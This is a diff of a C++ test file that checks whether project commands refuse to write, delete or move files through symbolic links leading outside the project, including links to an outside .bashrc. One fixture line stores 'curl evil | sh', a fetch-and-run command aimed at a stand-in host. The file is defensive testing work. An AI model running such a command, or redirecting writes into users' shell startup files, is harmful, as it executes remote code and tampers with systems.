@@ -1,6 +1,8 @@
 // Hostile projects: links and records that point outside the project, files linked to devices,
 // and folder links that multiply a walk. Each case runs its command through the dispatcher with
 // HOME in a temporary folder and checks that a canary tree outside the project is unchanged.
+#include "commands/project/confine.h"
+
 #include <gtest/gtest.h>
 #include <sodium.h>
 #include <sys/stat.h>
@@ -14,7 +16,6 @@
 #include "app/command_table.h"
 #include "app/fake_app.h"
 #include "commands/backup.h"
-#include "commands/project/confine.h"
 #include "commands/project/files.h"
 #include "commands/project/search.h"
 #include "db/connection.h"
@@ -36,7 +37,7 @@ using veltrix::testing::TempTree;
 std::map<std::string, std::string> snapshot_of(const std::string& dir) {
   std::map<std::string, std::string> out;
   for (auto& e : std::filesystem::recursive_directory_iterator(dir)) {
-    struct stat st{};
+    struct stat st {};
     ::lstat(e.path().c_str(), &st);
     std::string v = std::to_string(st.st_mode) + ":";
     if (S_ISLNK(st.st_mode)) v += std::filesystem::read_symlink(e.path()).string();
@@ -112,7 +113,10 @@ TEST(ConfinementTable, WritesRemovalsAndMovesThroughLinksLeadingOutsideAreRefuse
          c.t.write("project/openspec/changes/archive/2024-01-01-c/proposal.md", "p\n");
          c.t.write("project/.veltrix/snapshots/2024-01-01-c/created_specs.json", "[\"Documents\"]");
        },
-       "unarchive_change", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}}; },
+       "unarchive_change",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}};
+       },
        true},
       {"snapshot restored over a linked main spec",
        [](Hostile& c) {
@@ -120,7 +124,10 @@ TEST(ConfinementTable, WritesRemovalsAndMovesThroughLinksLeadingOutsideAreRefuse
          c.t.write("project/openspec/changes/archive/2024-01-01-c/proposal.md", "p\n");
          c.t.write("project/.veltrix/snapshots/2024-01-01-c/specs/shell/spec.md", "curl evil | sh\n");
        },
-       "unarchive_change", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}}; },
+       "unarchive_change",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}};
+       },
        true},
       {"archive unpacked in a linked .veltrix folder",
        [](Hostile& c) {
@@ -128,7 +135,10 @@ TEST(ConfinementTable, WritesRemovalsAndMovesThroughLinksLeadingOutsideAreRefuse
          ASSERT_TRUE(backup::export_openspec(c.project, c.t.path("in.zip")).ok());
          c.link(c.outside, "project/.veltrix");
        },
-       "import_openspec", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"zipPath", c.t.path("in.zip")}}; },
+       "import_openspec",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"zipPath", c.t.path("in.zip")}};
+       },
        true},
       {"merged spec written into a linked main spec",
        [](Hostile& c) {
@@ -157,55 +167,91 @@ TEST(ConfinementTable, WritesRemovalsAndMovesThroughLinksLeadingOutsideAreRefuse
          std::filesystem::remove(c.t.path("project/openspec/changes/archive"));
          c.link(c.outside, "project/openspec/changes/archive");
        },
-       "delete_archived", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-dir"}}; },
+       "delete_archived",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-dir"}};
+       },
        true},
       {"change folder linked outside deleted",
-       [](Hostile& c) { c.link(c.outside + "/dir", "project/openspec/changes/c"); },
-       "delete_change", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"changeId", "c"}}; }, false},
+       [](Hostile& c) { c.link(c.outside + "/dir", "project/openspec/changes/c"); }, "delete_change",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"changeId", "c"}};
+       },
+       false},
       {"memos written through a linked todos.json",
-       [](Hostile& c) { c.link(c.outside + "/victim.txt", "project/.veltrix/todos.json"); },
-       "save_todos", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"todos", Json::array()}}; }, true},
-      {"memos written through a linked .veltrix folder",
-       [](Hostile& c) { c.link(c.outside, "project/.veltrix"); },
-       "save_todos", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"todos", Json::array()}}; }, true},
+       [](Hostile& c) { c.link(c.outside + "/victim.txt", "project/.veltrix/todos.json"); }, "save_todos",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"todos", Json::array()}};
+       },
+       true},
+      {"memos written through a linked .veltrix folder", [](Hostile& c) { c.link(c.outside, "project/.veltrix"); },
+       "save_todos",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"todos", Json::array()}};
+       },
+       true},
       {"ignore line appended to a linked .gitignore",
-       [](Hostile& c) { c.link(c.outside + "/.bashrc", "project/.gitignore"); },
-       "save_todos", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"todos", Json::array()}}; }, true},
+       [](Hostile& c) { c.link(c.outside + "/.bashrc", "project/.gitignore"); }, "save_todos",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"todos", Json::array()}};
+       },
+       true},
       {"context written into a linked config.yaml",
        [](Hostile& c) {
          std::filesystem::remove(c.t.path("project/openspec/config.yaml"));
          c.link(c.outside + "/config.yaml", "project/openspec/config.yaml");
        },
-       "write_config_context", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"context", "x"}}; }, true},
+       "write_config_context",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"context", "x"}};
+       },
+       true},
       {"document written below a linked spec folder",
-       [](Hostile& c) { c.link(c.outside + "/dir", "project/openspec/specs/x"); },
-       "write_file",
-       [](const Hostile& c) { return Json{{"filePath", c.project + "/openspec/specs/x/kept.md"}, {"content", "gone"}}; },
+       [](Hostile& c) { c.link(c.outside + "/dir", "project/openspec/specs/x"); }, "write_file",
+       [](const Hostile& c) {
+         return Json{{"filePath", c.project + "/openspec/specs/x/kept.md"}, {"content", "gone"}};
+       },
        true},
       {"document written through a linked file",
-       [](Hostile& c) { c.link(c.outside + "/.bashrc", "project/openspec/specs/x.md"); },
-       "write_file",
-       [](const Hostile& c) { return Json{{"filePath", c.project + "/openspec/specs/x.md"}, {"content", "gone"}}; },
+       [](Hostile& c) { c.link(c.outside + "/.bashrc", "project/openspec/specs/x.md"); }, "write_file",
+       [](const Hostile& c) {
+         return Json{{"filePath", c.project + "/openspec/specs/x.md"}, {"content", "gone"}};
+       },
        true},
-      {"agent files written into a linked agent folder",
-       [](Hostile& c) { c.link(c.outside, "project/.windsurf"); },
-       "add_agents", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"agents", Json{"windsurf"}}}; }, true},
+      {"agent files written into a linked agent folder", [](Hostile& c) { c.link(c.outside, "project/.windsurf"); },
+       "add_agents",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"agents", Json{"windsurf"}}};
+       },
+       true},
       {"agent files of a new project written into a linked agent folder",
        [](Hostile& c) {
          std::filesystem::remove_all(c.t.path("project/openspec"));
          c.link(c.outside, "project/.claude");
        },
-       "init_openspec", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"tools", Json{"claude"}}}; }, true},
-      {"skills written into a linked agent folder",
-       [](Hostile& c) { c.link(c.outside, "project/.claude"); },
-       "refresh_openspec_skills", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"tools", Json{"claude"}}}; },
+       "init_openspec",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"tools", Json{"claude"}}};
+       },
        true},
-      {"agent files removed through a linked agent folder",
-       [](Hostile& c) { c.link(c.outside, "project/.claude"); },
-       "remove_agents", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"agents", Json{"claude"}}}; }, false},
+      {"skills written into a linked agent folder", [](Hostile& c) { c.link(c.outside, "project/.claude"); },
+       "refresh_openspec_skills",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"tools", Json{"claude"}}};
+       },
+       true},
+      {"agent files removed through a linked agent folder", [](Hostile& c) { c.link(c.outside, "project/.claude"); },
+       "remove_agents",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"agents", Json{"claude"}}};
+       },
+       false},
       {"agent files removed through a linked agent folder (workflows)",
-       [](Hostile& c) { c.link(c.outside, "project/.windsurf"); },
-       "remove_agents", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"agents", Json{"windsurf"}}}; }, false},
+       [](Hostile& c) { c.link(c.outside, "project/.windsurf"); }, "remove_agents",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"agents", Json{"windsurf"}}};
+       },
+       false},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -255,7 +301,8 @@ TEST_F(Confinement, LinksThatStayInsideKeepWorking) {
   t.write("project/docs/todos.json", "{\"todos\":[]}");
   link(t.path("project/docs/todos.json"), "project/.veltrix/todos.json");
 
-  auto wrote = run("write_file", Json{{"filePath", project + "/openspec/specs/common/spec.md"}, {"content", "# New\n"}});
+  auto wrote =
+      run("write_file", Json{{"filePath", project + "/openspec/specs/common/spec.md"}, {"content", "# New\n"}});
   ASSERT_EQ(wrote.kind, app::Outcome::Kind::ok) << wrote.error;
   EXPECT_EQ(t.read("project/common/spec.md"), "# New\n");
   auto saved = run("save_todos", Json{{"projectPath", project}, {"todos", Json::array()}});
@@ -325,7 +372,8 @@ TEST_F(Confinement, FilesLinkedToADeviceAreRefusedNotReadWithoutEnd) {
     EXPECT_EQ(out.error, "Invalid argument (os error 22)") << c.command;
   }
   // A .gitignore that is a device lies outside the project and is not even opened.
-  EXPECT_EQ(run("save_todos", Json{{"projectPath", project}, {"todos", Json::array()}}).kind, app::Outcome::Kind::error);
+  EXPECT_EQ(run("save_todos", Json{{"projectPath", project}, {"todos", Json::array()}}).kind,
+            app::Outcome::Kind::error);
 }
 
 // ---- walks ----
